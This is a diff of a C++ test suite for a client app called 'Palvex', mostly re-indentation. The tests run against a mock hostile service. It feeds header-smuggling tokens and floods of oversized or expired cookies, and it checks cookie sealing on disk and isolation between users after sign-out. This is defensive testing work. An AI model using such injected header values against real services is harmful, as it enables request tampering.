+       [](Client& client) { run(verifyTotp(*client.api, "hostile-login", "123456")); },
+       "The service sent a session token that cannot be used"},
+      {"a session token in the protected store",
+       [&](Client& client) {
+         client.backend->entries()->insert(TokenStore::kJwtToken, injectedText);
+         run(fetchProfile(*client.api));
+       },
+       "The session token is not a valid header value; sign in again"},
+  };
+  hostile->answer("GET", "/api/csrf-token", jsonAnswer(json({{"csrfToken", injectedText}})));
+  hostile->answer("POST", "/api/auth/login/totp", jsonAnswer(json({{"token", injectedText}, {"message", "ok"}})));
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.what);
+    QTemporaryDir appData;
+    Client client(appData.path());
+    EXPECT_FALSE(client.api->csrfToken().has_value());
+    QString error;
+    try {
+      c.call(client);
+    } catch (const ApiException& e) {
+      error = e.message();
+    } catch (const std::exception& e) {
+      error = QString::fromUtf8(e.what());
     }
+    EXPECT_TRUE(error.contains(c.error)) << error.toStdString();
+    EXPECT_EQ(c.error.isEmpty(), error.isEmpty()) << error.toStdString();
+    for (const HostileRequest& r : hostile->requests()) {
+      EXPECT_FALSE(r.hasHeader("X-Injected")) << r.method << " " << r.path;
+      EXPECT_EQ(r.header("x-csrf-token").find('\n'), std::string::npos);
+    }
+  }
 }
 
 // ---------------------------------------------------------------------------------------------
@@ -461,62 +459,62 @@ TEST_F(HostileServiceTest, TokensThatAreNotHeaderValuesAreRefused) {
 QString cookieFile(const QString& appData) { return appData + "/Palvex/.cookies/cookies"; }
 
 int cookiesSent(const HostileRequest& r) {
-    const std::string header = r.header("Cookie");
-    return header.empty() ? 0 : int(std::count(header.begin(), header.end(), ';')) + 1;
+  const std::string header = r.header("Cookie");
+  return header.empty() ? 0 : int(std::count(header.begin(), header.end(), ';')) + 1;
 }
 
 // The session secret is kept across a restart, but never in clear text on disk.
 TEST_F(HostileServiceTest, TheSessionCookieIsSealedOnDisk) {
-    const QString appData = path("appdata");
-    {
-        Client client(appData);
-        const QJsonObject login = run(loginWithPassword(*client.api, "alice", "pw"));
-        run(verifyTotp(*client.api, login.value("loginToken").toString(), "123456"));
-        client.api->cookieJar()->flush();
-    }
-    const QByteArray onDisk = readAll(cookieFile(appData));
-    EXPECT_FALSE(onDisk.isEmpty());
-    EXPECT_FALSE(onDisk.contains("hostile-session"));
-    EXPECT_FALSE(onDisk.contains("jwt"));
+  const QString appData = path("appdata");
+  {
+    Client client(appData);
+    const QJsonObject login = run(loginWithPassword(*client.api, "alice", "pw"));
+    run(verifyTotp(*client.api, login.value("loginToken").toString(), "123456"));
+    client.api->cookieJar()->flush();
+  }
+  const QByteArray onDisk = readAll(cookieFile(appData));
+  EXPECT_FALSE(onDisk.isEmpty());
+  EXPECT_FALSE(onDisk.contains("hostile-session"));
+  EXPECT_FALSE(onDisk.contains("jwt"));
 
-    Client restarted(appData);
-    run(fetchBalance(*restarted.api));
-    EXPECT_EQ(Client::lastRequestTo("/api/auth/balance").header("Cookie"), "jwt=hostile-session");
+  Client restarted(appData);
+  run(fetchBalance(*restarted.api));
+  EXPECT_EQ(Client::lastRequestTo("/api/auth/balance").header("Cookie"), "jwt=hostile-session");
 }
 
 // A service that sets cookies without end, too large or already expired: the jar keeps what a
 // browser's would, also after a restart.
 TEST_F(HostileServiceTest, TheCookieJarIsBoundedAndHonoursExpiry) {
-    const QString appData = path("appdata");
-    auto answers = std::make_shared<std::atomic<int>>(0);
-    hostile->on("GET", "/api/user/profile", [answers](const HostileRequest&) {
-        HostileAnswer a = jsonAnswer(R"({"username":"alice"})");
-        const int n = (*answers)++;
-        for (int j = 0; j < 60; ++j) {
-            a.headers.push_back({"Set-Cookie", "c" + std::to_string(n) + "_" + std::to_string(j) + "=" +
-                                                   std::string(40, 'v') + "; Path=/; Max-Age=3600"});
-        }
-        a.headers.push_back({"Set-Cookie", "huge=" + std::string(5000, 'h') + "; Path=/"});
-        a.headers.push_back({"Set-Cookie", "gone=1; Path=/; Max-Age=0"});
-        a.headers.push_back({"Set-Cookie", "dated=2; Path=/; Expires=Wed, 01 Jan 2020 00:00:00 GMT"});
-        return a;
-    });
-    {
-        Client client(appData);
-        for (int i = 0; i < 100; ++i) run(fetchProfile(*client.api));
-        run(fetchBalance(*client.api));
-        const HostileRequest last = Client::lastRequestTo("/api/auth/balance");
-        EXPECT_EQ(cookiesSent(last), PersistentCookieJar::kCookiesPerHost);
-        for (const char* absent : {"huge=", "gone=", "dated=", "c98_9="})
-            EXPECT_EQ(last.header("Cookie").find(absent), std::string::npos) << absent;
-        EXPECT_NE(last.header("Cookie").find("c99_59="), std::string::npos) << "the newest stay";
+  const QString appData = path("appdata");
+  auto answers = std::make_shared<std::atomic<int>>(0);
+  hostile->on("GET", "/api/user/profile", [answers](const HostileRequest&) {
+    HostileAnswer a = jsonAnswer(R"({"username":"alice"})");
+    const int n = (*answers)++;
+    for (int j = 0; j < 60; ++j) {
+      a.headers.push_back({"Set-Cookie", "c" + std::to_string(n) + "_" + std::to_string(j) + "=" +
+                                             std::string(40, 'v') + "; Path=/; Max-Age=3600"});
     }
-    EXPECT_LT(QFileInfo(cookieFile(appData)).size(), 16 * 1024);
+    a.headers.push_back({"Set-Cookie", "huge=" + std::string(5000, 'h') + "; Path=/"});
+    a.headers.push_back({"Set-Cookie", "gone=1; Path=/; Max-Age=0"});
+    a.headers.push_back({"Set-Cookie", "dated=2; Path=/; Expires=Wed, 01 Jan 2020 00:00:00 GMT"});
+    return a;
+  });
+  {
+    Client client(appData);
+    for (int i = 0; i < 100; ++i) run(fetchProfile(*client.api));
+    run(fetchBalance(*client.api));
+    const HostileRequest last = Client::lastRequestTo("/api/auth/balance");
+    EXPECT_EQ(cookiesSent(last), PersistentCookieJar::kCookiesPerHost);
+    for (const char* absent : {"huge=", "gone=", "dated=", "c98_9="})
+      EXPECT_EQ(last.header("Cookie").find(absent), std::string::npos) << absent;
+    EXPECT_NE(last.header("Cookie").find("c99_59="), std::string::npos) << "the newest stay";
+  }
+  EXPECT_LT(QFileInfo(cookieFile(appData)).size(), 16 * 1024);
 
-    hostile->reset();
-    Client restarted(appData);
-    run(fetchBalance(*restarted.api));
-    EXPECT_EQ(cookiesSent(Client::lastRequestTo("/api/auth/balance")), PersistentCookieJar::kCookiesPerHost);
+  hostile->reset();
+  Client restarted(appData);
+  run(fetchBalance(*restarted.api));
+  EXPECT_EQ(cookiesSent(Client::lastRequestTo("/api/auth/balance")), PersistentCookieJar::kCookiesPerHost);
 }
 
 // ---------------------------------------------------------------------------------------------
@@ -525,112 +523,116 @@ TEST_F(HostileServiceTest, TheCookieJarIsBoundedAndHonoursExpiry) {
 // A gate the service waits at before it answers, so a test sees what the window shows while
 // the answer is on its way.
 struct Gate {
-    std::mutex mutex;
-    std::condition_variable opened;
-    bool open = false;
-    void wait() {
-        std::unique_lock lock(mutex);
-        opened.wait(lock, [this] { return open; });
-    }
-    void release() {
-        std::lock_guard lock(mutex);
-        open = true;
-        opened.notify_all();
-    }
+  std::mutex mutex;
+  std::condition_variable opened;
+  bool open = false;
+  void wait() {
+    std::unique_lock lock(mutex);
+    opened.wait(lock, [this] { return open; });
+  }
+  void release() {
+    std::lock_guard lock(mutex);
+    open = true;
+    opened.notify_all();
+  }
 };
 
 // After one person signs out and another signs in on the same window, nothing of the first
 // shows while the second one's data is on its way.
 TEST_F(HostileServiceTest, TheNextUserNeverSeesThePreviousUsersData) {
-    auto gate = std::make_shared<Gate>();
-    // Whatever happens below, the service's waiting answers go out before the test ends.
-    const std::shared_ptr<void> releaseAtEnd(nullptr, [gate](void*) { gate->release(); });
-    auto answerFor = [gate](std::string alice, std::string carol) {
-        return [gate, alice, carol](const HostileRequest& r) {
-            if (r.header("Authorization") == "Bearer tok-alice") return jsonAnswer(alice);
-            gate->wait();
-            return jsonAnswer(carol);
-        };
+  auto gate = std::make_shared<Gate>();
+  // Whatever happens below, the service's waiting answers go out before the test ends.
+  const std::shared_ptr<void> releaseAtEnd(nullptr, [gate](void*) { gate->release(); });
+  auto answerFor = [gate](std::string alice, std::string carol) {
+    return [gate, alice, carol](const HostileRequest& r) {
+      if (r.header("Authorization") == "Bearer tok-alice") return jsonAnswer(alice);
+      gate->wait();
+      return jsonAnswer(carol);
     };
-    hostile->on("GET", "/api/auth/balance", answerFor(R"({"credit":777})", R"({"credit":42})"));
-    hostile->on("GET", "/api/user/dashboard",
-                answerFor(R"({"credit":777,"sentCount":5,"receivedCount":3,"accountAge":"1 year","recentActivity":[{"amount":-7,"reason":"upload"}]})",
-                          R"({"credit":42,"sentCount":0,"receivedCount":0,"accountAge":"1 day","recentActivity":[]})"));
-    hostile->on("GET", "/api/user/profile",
-                answerFor(R"({"username":"alice","email":"a@example.org"})", R"({"username":"carol","email":"c@example.org"})"));
-    hostile->on("GET", "/api/user/notifications",
-                answerFor(R"({"success":true,"notifications":[{"id":1,"title":"For alice","read":false}]})",
-                          R"({"success":true,"notifications":[]})"));
-    hostile->on("GET", "/api/transfer/pending",
-                answerFor(R"({"pending":[{"transferId":"t-alice","sender":"bob","status":"pending"}]})", R"({"pending":[]})"));
+  };
+  hostile->on("GET", "/api/auth/balance", answerFor(R"({"credit":777})", R"({"credit":42})"));
+  hostile->on(
+      "GET", "/api/user/dashboard",
+      answerFor(
+          R"({"credit":777,"sentCount":5,"receivedCount":3,"accountAge":"1 year","recentActivity":[{"amount":-7,"reason":"upload"}]})",
+          R"({"credit":42,"sentCount":0,"receivedCount":0,"accountAge":"1 day","recentActivity":[]})"));
+  hostile->on(
+      "GET", "/api/user/profile",
+      answerFor(R"({"username":"alice","email":"a@example.org"})", R"({"username":"carol","email":"c@example.org"})"));
+  hostile->on("GET", "/api/user/notifications",
+              answerFor(R"({"success":true,"notifications":[{"id":1,"title":"For alice","read":false}]})",
+                        R"({"success":true,"notifications":[]})"));
+  hostile->on(
+      "GET", "/api/transfer/pending",
+      answerFor(R"({"pending":[{"transferId":"t-alice","sender":"bob","status":"pending"}]})", R"({"pending":[]})"));
 
-    qputenv("APPDATA", path("appdata").toUtf8());
-    StoreContainer::Options options;
-    ServiceSettings settings;
-    settings.serviceBaseUrl = QUrl(QString::fromStdString(hostile->origin()));
-    settings.caFile = QString::fromStdString(hostile->caFile());
-    options.settings = settings;
-    options.secureStore = std::make_shared<MemoryBackend>();
-    StoreContainer container(options);
-    QObject page;
-    for (StoreBase* store : std::initializer_list<StoreBase*>{
-             &container.balanceProvider(), &container.dashboardProvider(), &container.profileProvider(),
-             &container.notificationsProvider(), &container.pendingTransfersProvider()}) {
-        store->watch(&page, [] {});
-    }
-    AuthController& auth = container.authControllerProvider().read();
+  qputenv("APPDATA", path("appdata").toUtf8());
+  StoreContainer::Options options;
+  ServiceSettings settings;
+  settings.serviceBaseUrl = QUrl(QString::fromStdString(hostile->origin()));
+  settings.caFile = QString::fromStdString(hostile->caFile());
+  options.settings = settings;
+  options.secureStore = std::make_shared<MemoryBackend>();
+  StoreContainer container(options);
+  QObject page;
+  for (StoreBase* store : std::initializer_list<StoreBase*>{
+           &container.balanceProvider(), &container.dashboardProvider(), &container.profileProvider(),
+           &container.notificationsProvider(), &container.pendingTransfersProvider()}) {
+    store->watch(&page, [] {});
+  }
+  AuthController& auth = container.authControllerProvider().read();
 
-    run(auth.saveSession(Session{"alice", "tok-alice"}, std::nullopt));
-    container.balanceProvider().invalidate();
-    container.dashboardProvider().invalidate();
-    container.profileProvider().invalidate();
-    container.notificationsProvider().invalidate();
-    ASSERT_TRUE(waitUntil([&] {
-        const auto* balance = container.balanceProvider().state().valueOrNull();
-        const auto* pending = container.pendingTransfersProvider().state().valueOrNull();
-        const auto* notifications = container.notificationsProvider().state().valueOrNull();
-        return balance && *balance == 777 && pending && pending->size() == 1 && notifications &&
-               notifications->size() == 1 &&
-               container.dashboardProvider().state().hasValue() && container.profileProvider().state().hasValue();
-    }));
-    container.unreadCountProvider().notifier().setState(1);
+  run(auth.saveSession(Session{"alice", "tok-alice"}, std::nullopt));
+  container.balanceProvider().invalidate();
+  container.dashboardProvider().invalidate();
+  container.profileProvider().invalidate();
+  container.notificationsProvider().invalidate();
+  ASSERT_TRUE(waitUntil([&] {
+    const auto* balance = container.balanceProvider().state().valueOrNull();
+    const auto* pending = container.pendingTransfersProvider().state().valueOrNull();
+    const auto* notifications = container.notificationsProvider().state().valueOrNull();
+    return balance && *balance == 777 && pending && pending->size() == 1 && notifications &&
+           notifications->size() == 1 && container.dashboardProvider().state().hasValue() &&
+           container.profileProvider().state().hasValue();
+  }));
+  container.unreadCountProvider().notifier().setState(1);
 
-    run(auth.logout());
-    run(auth.saveSession(Session{"carol", "tok-carol"}, std::nullopt));
-    // What the home view does once someone has signed in.
-    container.balanceProvider().invalidate();
-    container.dashboardProvider().invalidate();
-    container.profileProvider().invalidate();
-    container.notificationsProvider().invalidate();
-    QCoreApplication::processEvents();
+  run(auth.logout());
+  run(auth.saveSession(Session{"carol", "tok-carol"}, std::nullopt));
+  // What the home view does once someone has signed in.
+  container.balanceProvider().invalidate();
+  container.dashboardProvider().invalidate();
+  container.profileProvider().invalidate();
+  container.notificationsProvider().invalidate();
+  QCoreApplication::processEvents();
 
-    auto shows = [](const auto& state, const char* what) {
-        return state.hasValue() && QJsonDocument(state.value()).toJson().contains(what);
-    };
-    EXPECT_FALSE(container.balanceProvider().state().hasValue() && container.balanceProvider().state().value() == 777);
-    EXPECT_FALSE(shows(container.dashboardProvider().state(), "upload"));
-    EXPECT_FALSE(shows(container.profileProvider().state(), "alice"));
-    EXPECT_FALSE(shows(container.notificationsProvider().state(), "For alice"));
-    EXPECT_FALSE(shows(container.pendingTransfersProvider().state(), "t-alice"));
-    EXPECT_EQ(container.unreadCountProvider().state(), 0);
+  auto shows = [](const auto& state, const char* what) {
+    return state.hasValue() && QJsonDocument(state.value()).toJson().contains(what);
+  };
+  EXPECT_FALSE(container.balanceProvider().state().hasValue() && container.balanceProvider().state().value() == 777);
+  EXPECT_FALSE(shows(container.dashboardProvider().state(), "upload"));
+  EXPECT_FALSE(shows(container.profileProvider().state(), "alice"));
+  EXPECT_FALSE(shows(container.notificationsProvider().state(), "For alice"));
+  EXPECT_FALSE(shows(container.pendingTransfersProvider().state(), "t-alice"));
+  EXPECT_EQ(container.unreadCountProvider().state(), 0);
 
-    gate->release();
-    EXPECT_TRUE(waitUntil([&] {
-        const auto* balance = container.balanceProvider().state().valueOrNull();
-        return balance && *balance == 42 && shows(container.profileProvider().state(), "carol");
-    }));
+  gate->release();
+  EXPECT_TRUE(waitUntil([&] {
+    const auto* balance = container.balanceProvider().state().valueOrNull();
+    return balance && *balance == 42 && shows(container.profileProvider().state(), "carol");
+  }));
 }
 
 }  // namespace
 }  // namespace palvex::transfer_test
 
 int main(int argc, char** argv) {
-    QCoreApplication app(argc, argv);
-    ::testing::InitGoogleTest(&argc, argv);
-    palvex::transfer_test::useBuiltCryptoLibrary();
-    devservice_testing::HostileService service;
-    palvex::transfer_test::hostile = &service;
-    const int result = RUN_ALL_TESTS();
-    palvex::transfer_test::hostile = nullptr;
-    return result;
+  QCoreApplication app(argc, argv);
+  ::testing::InitGoogleTest(&argc, argv);
+  palvex::transfer_test::useBuiltCryptoLibrary();
+  devservice_testing::HostileService service;
+  palvex::transfer_test::hostile = &service;
+  const int result = RUN_ALL_TESTS();
+  palvex::transfer_test::hostile = nullptr;
+  return result;
 }
